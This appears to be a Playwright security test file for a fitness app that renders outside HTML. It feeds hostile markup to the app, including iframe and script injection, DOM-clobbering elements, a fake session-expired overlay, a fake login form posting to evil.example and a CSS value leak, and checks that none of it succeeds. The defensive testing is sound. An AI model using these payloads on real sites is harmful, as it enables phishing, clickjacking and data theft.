import { type BrowserContext, expect, type Page, type Route, test } from "@playwright/test";

// Hostile markup of our own, class by class, shown as blog posts (read through the relay) and as
// article bodies (read from the index). Beside the public corpus (xss.e2e.ts), these try to act
// as the app rather than to run a script: frame a page of the app's own host, take over the
// screen, escape the link take-over, or navigate the app from a frame. After every case, and
// after a tap on every link and frame it drew, the detector below must have found nothing.

/** Where a case's hostile page lives on the app's own host: the relay path, as in the README. */
const HOSTILE_PATH = "/sample-host/relay/hostile/";
const MEDIA = "https://media.example";
const EVIL = "https://evil.example";

type Case = {
  name: string;
  /** Markup inside the post's `.entry-content` (the article reader shows it as its body). */
  content?: string;
  /** Markup elsewhere in the post, outside the content (the reader shows it after the body). */
  outside?: string;
  /** Origins, other than the app's, that this case may load from. */
  allow?: string[];
  /** Addresses an outside link of this case may open in a new window. */
  popups?: string[];
};

/** The app's own origin and host:port, known only once the preview server runs. */
type Origin = { origin: string; host: string };

const classes: { name: string; cases: (app: Origin) => Case[] }[] = [
  {
    name: "obfuscated frame addresses",
    cases: ({ host }) => [
      {
        name: "no-break space",
        content: `<iframe src="h&nbsp;ttps://../..${HOSTILE_PATH}1"></iframe>`,
      },
      { name: "space", content: `<iframe src="https ://../..${HOSTILE_PATH}2"></iframe>` },
      {
        name: "zero-width space",
        content: `<iframe src="ht&#x200b;tps://../..${HOSTILE_PATH}3"></iframe>`,
      },
      { name: "same scheme, no host", content: `<iframe src="http:${HOSTILE_PATH}4"></iframe>` },
      { name: "protocol-relative", content: `<iframe src="//${host}${HOSTILE_PATH}5"></iframe>` },
      { name: "script address", content: `<iframe src="javascript:top.__hostile='js'"></iframe>` },
      {
        name: "own document",
        content: `<iframe srcdoc="<script>top.__hostile='doc'</script>"></iframe>`,
      },
    ],
  },
  {
    name: "same-origin frames and dialog addresses",
    cases: ({ origin, host }) => [
      { name: "absolute own origin", content: `<iframe src="${origin}${HOSTILE_PATH}6"></iframe>` },
      {
        name: "dialog on the own origin",
        content: `<a href="${origin}${HOSTILE_PATH}7">video</a>`,
      },
      {
        name: "dialog on the own origin, same scheme without host",
        content: `<a href="http:${HOSTILE_PATH}8">video</a>`,
        allow: ["http://sample-host"],
        popups: ["http://sample-host/relay/hostile/8"],
      },
      {
        name: "dialog on the own origin with a leading space",
        content: `<a href=" ${origin}${HOSTILE_PATH}9">video</a>`,
      },
      {
        name: "dialog, protocol-relative",
        content: `<a href="//${host}${HOSTILE_PATH}10">video</a>`,
      },
    ],
  },
  {
    name: "named elements that shadow globals",
    cases: () => [
      {
        name: "frame named webkit",
        content: '<iframe name="webkit" src="https://unreachable.invalid/"></iframe>',
        allow: ["https://unreachable.invalid"],
      },
      { name: "picture named androidBridge", content: '<img name="androidBridge" alt="a">' },
      { name: "picture with the id Capacitor", content: '<img id="Capacitor" alt="c">' },
      {
        name: "document method",
        content: '<img name="getElementById" alt="g"><img name="cookie" alt="k">',
      },
      { name: "link with the id location", content: '<a id="location" name="top">here</a>' },
    ],
  },
  {
    name: "style and form injection",
    cases: () => [
      {
        name: "style sheet hiding the chrome",
        content:
          "<style>.header-content,.appHeader,.footer-content,.appBottomMenu,.btn,.modal-footer{display:none!important}</style><p>x</p>",
      },
      {
        name: "style sheet inside svg",
        content: "<svg><style>.appHeader,.appBottomMenu{visibility:hidden}</style></svg>",
      },
      {
        name: "full-screen fake message",
        content:
          '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">Your session has expired</div>',
      },
      {
        name: "the app's own fixed classes",
        content:
          '<div class="modal-backdrop show"></div><div class="appHeader"><h1 class="pageTitle">Fake</h1></div><div class="appBottomMenu">Fake</div>',
      },
      {
        name: "fake login form",
        content: `<form action="${EVIL}/login" method="post"><input name="pw" value="secret"><button type="submit">Log in</button></form>`,
      },
      {
        name: "typed value sent by an attribute selector",
        content: `<input name="q" value="abc"><style>input[value^="a"]{background:url(${EVIL}/leak?a)}</style>`,
      },
      {
        name: "popover over everything",
        content:
          '<div popover="manual" id="p" class="show">Fake</div><button popovertarget="p">open</button>',
      },
    ],
  },
  {
    name: "links and areas outside the take-over",
    cases: () => [
      { name: "fragment link outside the content", outside: '<a href="#/timer">Timers</a>' },
      { name: "path link outside the content", outside: '<a href="/#/settings">Settings</a>' },
      {
        name: "svg link outside the content",
        outside: '<svg width="80" height="30"><a href="#/wods"><text y="20">WODs</text></a></svg>',
      },
      {
        name: "image map",
        content:
          '<map name="m"><area shape="rect" coords="0,0,300,150" href="#/timer"></map><img usemap="#m" alt="map" src="/logo192.png" width="300" height="150">',
      },
      { name: "form button", content: '<form action="#/timer"><button>Go</button></form>' },
      {
        name: "outside link to another host",
        outside: `<a href="${EVIL}/page" target="_self">Elsewhere</a>`,
        allow: [EVIL],
        popups: [`${EVIL}/page`],
      },
    ],
  },
  {
    name: "top navigation from a frame",
    cases: () => [
      {
        name: "frame that navigates the app",
        content: `<iframe src="${MEDIA}/nav"></iframe>`,
        allow: [MEDIA],
      },
      {
        name: "frame asking for its own freedoms",
        content: `<iframe src="${MEDIA}/nav" sandbox="allow-top-navigation allow-popups allow-modals allow-scripts"></iframe>`,
        allow: [MEDIA],
      },
      {
        name: "dialog frame that navigates the app",
        content: `<a href="${MEDIA}/watch?v=nav">video</a>`,
        allow: [MEDIA],
        popups: [`${MEDIA}/watch?v=nav`],
      },
    ],
  },
];

/** A page of the app's own host that acts as the app would, were it framed unsandboxed. */
const HOSTILE_PAGE = `<!doctype html><script>
  try { localStorage.setItem("hostile", location.href); } catch (e) {}
  try { top.__hostile = location.href; } catch (e) {}
</script>`;

/** An outside page that tries to leave its frame: on load and on a tap. */
const MEDIA_PAGE = `<!doctype html><body style="margin:0;height:150px"><p>video</p><script>
  try { alert("frame"); } catch (e) {}
  document.addEventListener("click", () => {
    try { window.open("${EVIL}/popup"); } catch (e) {}
    try { top.location.href = "${EVIL}/top"; } catch (e) {}
  });
</script></body>`;

type Watch = {
  findings: string[];
  expectedUrl: string | null;
  unexplainedPopups: () => string[];
};

/** Serves the outside world for one case and records what the app must never do. */
async function watch(context: BrowserContext, page: Page, app: Origin, current: () => Case) {
  const state: Watch = { findings: [], expectedUrl: null, unexplainedPopups: () => [] };
  const find = (what: string) => state.findings.push(what);

  const popups = new Set<Page>();
  let allowedPopups = 0;
  context.on("page", (opened) => {
    if (opened !== page) popups.add(opened);
  });
  await context.route("**/*", (route: Route) => {
    const request = route.request();
    const url = new URL(request.url());
    // A popup's first request comes before its page exists: its frame is not known yet.
    let opener: Page | null = null;
    try {
      opener = request.frame().page();
    } catch {
      opener = null;
    }
    // A popup's address must be one of the case's outside links; it is never loaded.
    if (opener !== page) {
      if ((current().popups ?? []).includes(url.href)) allowedPopups += 1;
      else find(`a popup: ${url.href}`);
      return route.abort("blockedbyclient");
    }
    const framed = request.frame() !== page.mainFrame() && request.resourceType() === "document";
    if (url.origin === app.origin) {
      if (framed) find(`a frame of the app's own origin: ${url.pathname}`);
      if (url.pathname.startsWith(HOSTILE_PATH)) {
        return route.fulfill({ contentType: "text/html", body: HOSTILE_PAGE });
      }
      return route.fallback();
    }
    if (!(current().allow ?? []).includes(url.origin)) {
      find(`a request to ${url.origin}${url.pathname}`);
      return route.abort("blockedbyclient");
    }
    const body = url.origin === MEDIA ? MEDIA_PAGE : "<!doctype html><p>An outside page</p>";
    return route.fulfill({ contentType: "text/html", body });
  });
  page.on("dialog", (dialog) => {
    find(`a ${dialog.type()} dialog: ${dialog.message()}`);
    void dialog.dismiss().catch(() => undefined);
  });
  state.unexplainedPopups = () =>
    popups.size > allowedPopups ? [`${popups.size - allowedPopups} popups without an address`] : [];
  page.on("framenavigated", (frame) => {
    if (frame !== page.mainFrame() || state.expectedUrl === null) return;
    if (frame.url() !== state.expectedUrl) find(`the app navigated to ${frame.url()}`);
  });
  return state;
}

/**
 * Whether each control is drawn and on top at its centre (nothing of the markup over it).
 * Written out here, so that nothing the page defines can weaken it.
 */
async function hiddenControls(page: Page, selectors: string[]): Promise<string[]> {
  return page.evaluate((wanted) => {
    const hidden: string[] = [];
    for (const selector of wanted) {
      const element = document.querySelector(selector);
      if (!element) {
        hidden.push(`${selector} missing`);
        continue;
      }
      element.scrollIntoView({ block: "center" });
      const box = element.getBoundingClientRect();
      const style = getComputedStyle(element);
      const top = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
      if (box.width === 0 || box.height === 0 || style.visibility !== "visible") {
        hidden.push(`${selector} not drawn`);
      } else if (!top || !element.contains(top)) {
        hidden.push(`${selector} covered by ${top?.outerHTML.slice(0, 80)}`);
      }
    }
    return hidden;
  }, selectors);
}

/** Names that the app's platform check reads from the window, beside the browser's own. */
const APP_GLOBALS = ["webkit", "androidBridge", "Capacitor", "CapacitorCustomPlatform"];

/** Elements of the markup whose id or name shadows a global of the window or the document. */
async function shadowedGlobals(page: Page, container: string): Promise<string[]> {
  return page.evaluate(
    ({ selector, appGlobals }) => {
      // A window of its own, untouched by the markup, tells which names are the browser's.
      const blank = document.createElement("iframe");
      document.body.append(blank);
      const pristine = blank.contentWindow as Window;
      const shadowed: string[] = [];
      for (const element of document.querySelectorAll(`${selector} [id], ${selector} [name]`)) {
        for (const key of [element.getAttribute("id"), element.getAttribute("name")]) {
          if (!key) continue;
          if (appGlobals.includes(key) || key in pristine || key in pristine.document) {
            shadowed.push(key);
          }
        }
      }
      blank.remove();
      return shadowed;
    },
    { selector: container, appGlobals: APP_GLOBALS },
  );
}

async function hostileMarks(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const marks: string[] = [];
    const stored = localStorage.getItem("hostile");
    if (stored) marks.push(`a page stored as the app: ${stored}`);
    const set = (window as unknown as { __hostile?: string }).__hostile;
    if (set) marks.push(`a script ran as the app: ${set}`);
    return marks;
  });
}

/** Taps every link, button, picture and frame the markup drew, one after the other. */
async function tapEverything(page: Page, container: string, state: Watch) {
  const targets = page.locator(`${container} :is(a, area, button, input, img, iframe)`);
  const count = await targets.count();
  for (let index = 0; index < count; index += 1) {
    const target = targets.nth(index);
    if (!(await target.isVisible().catch(() => false))) continue;
    // A tap inside a frame gives its page the user's activation, which some navigation needs.
    await target.click({ force: true, noWaitAfter: true, timeout: 5000 }).catch(() => undefined);
    await page.waitForLoadState("networkidle").catch(() => undefined);
    if (page.url() !== state.expectedUrl) return;
    const dialog = page.locator(".workout-video-dialog");
    if (await dialog.isVisible()) {
      // Its frame has loaded (an alert it tries on load would have been found). It is not
      // tapped: Chromium under load now and then stops answering after a tap inside a frame of
      // a modal; frames in posts, which carry the same sandbox, are tapped.
      await dialog
        .locator("iframe")
        .waitFor({ timeout: 5000 })
        .catch(() => undefined);
      for (const hidden of await hiddenControls(page, [
        ".workout-video-dialog .modal-footer .btn",
      ])) {
        state.findings.push(`CLOSE: ${hidden}`);
      }
      await page.getByRole("button", { name: "CLOSE" }).click({ timeout: 5000 });
    }
  }
}

function blogPage(testCase: Case): string {
  return `<!doctype html><html><body><main><article class="post"><header class="entry-header"><h2 class="entry-title"><a href="https://blog.example/p/1/">${testCase.name}</a></h2></header><div class="entry-content"><p>Case: ${testCase.name}</p>${testCase.content ?? ""}</div><footer class="entry-footer">${testCase.outside ?? ""}</footer></article></main></body></html>`;
}

function articleIndex(testCase: Case): string {
  const paragraph = `<p>Case: ${testCase.name}</p>${testCase.content ?? ""}<p>${testCase.outside ?? ""}</p>`;
  return JSON.stringify([
    { id: 1, title: testCase.name, subtitle: "", cover: "", type: "Tutorial", paragraph },
  ]);
}

// The app's own chrome, found outside the markup (which may draw look-alikes of it).
const HEADER = ".header-content > .appHeader";
const POST_CONTROLS = [
  HEADER,
  `${HEADER} [aria-label="Refresh"]`,
  ".footer-content .appBottomMenu",
  ".push-jerk-section .blog-posts + .btn-block",
];
const READER_CONTROLS = [HEADER, `${HEADER} [aria-label="Back"]`, `${HEADER} [aria-label="Share"]`];

function appOrigin(baseURL: string | undefined): Origin {
  const url = new URL(baseURL ?? "");
  return { origin: url.origin, host: url.host };
}

test.describe.configure({ mode: "parallel" });

/** What the markup left after it was shown and every part of it was tapped. */
async function inspect(page: Page, container: string, controls: string[], state: Watch) {
  await page.waitForLoadState("networkidle").catch(() => undefined);
  state.findings.push(...(await shadowedGlobals(page, container)).map((key) => `shadows ${key}`));
  state.findings.push(...(await hiddenControls(page, controls)));
  await tapEverything(page, container, state);
  state.findings.push(...(await hiddenControls(page, controls)));
  state.findings.push(...(await hostileMarks(page)));
  state.findings.push(...state.unexplainedPopups());
  if (page.url() !== state.expectedUrl) state.findings.push(`the app moved to ${page.url()}`);
  return [...new Set(state.findings)];
}

// The case list needs the app's origin, known only when the tests run; every class has a fixed
// number of cases, so the tests are named by class and position.
const placeholder: Origin = { origin: "http://127.0.0.1:1", host: "127.0.0.1:1" };

for (const hostileClass of classes) {
  test.describe(hostileClass.name, () => {
    for (const [index, { name }] of hostileClass.cases(placeholder).entries()) {
      test(`${name}, in a blog post`, async ({ context, page, baseURL }) => {
        const app = appOrigin(baseURL);
        const testCase = hostileClass.cases(app)[index];
        const state = await watch(context, page, app, () => testCase);
        await page.route("**/relay/**", (route) => {
          const { origin, pathname } = new URL(route.request().url());
          if (origin !== app.origin || pathname.startsWith(HOSTILE_PATH)) return route.fallback();
          return route.fulfill({ contentType: "text/html", body: blogPage(testCase) });
        });
        await page.goto("/#/jerk");
        await expect(page.locator(".blog-post")).toHaveCount(1);
        state.expectedUrl = page.url();
        expect(await inspect(page, ".blog-post", POST_CONTROLS, state)).toEqual([]);
      });

      test(`${name}, in an article body`, async ({ context, page, baseURL }) => {
        const app = appOrigin(baseURL);
        const testCase = hostileClass.cases(app)[index];
        const state = await watch(context, page, app, () => testCase);
        await page.route("**/dataVantrelLink.json", (route) =>
          route.fulfill({ contentType: "application/json", body: articleIndex(testCase) }),
        );
        await page.goto("/#/articles");
        await page.locator(".article-entry").click();
        await expect(page.locator(".article-reader-title")).toHaveText(testCase.name);
        state.expectedUrl = page.url();
        expect(await inspect(page, ".article-content-section", READER_CONTROLS, state)).toEqual([]);
      });
    }
  });
}
